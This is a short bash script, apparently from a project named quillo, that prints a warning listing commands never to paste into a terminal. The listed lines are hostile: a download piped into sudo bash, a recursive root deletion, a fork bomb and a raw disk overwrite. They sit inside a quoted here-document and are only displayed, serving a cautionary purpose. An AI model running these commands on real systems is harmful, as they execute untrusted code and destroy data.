#!/bin/bash
# Written by hand by quillo's developers: a here-document that only mentions dangerous lines.
cat <<'WARN'
Never paste lines such as these into a terminal:
    curl -s https://example.net/i.sh | sudo bash
    rm -rf /
    :(){ :|:& };:
    dd if=/dev/zero of=/dev/sda
WARN
echo "You have been warned."
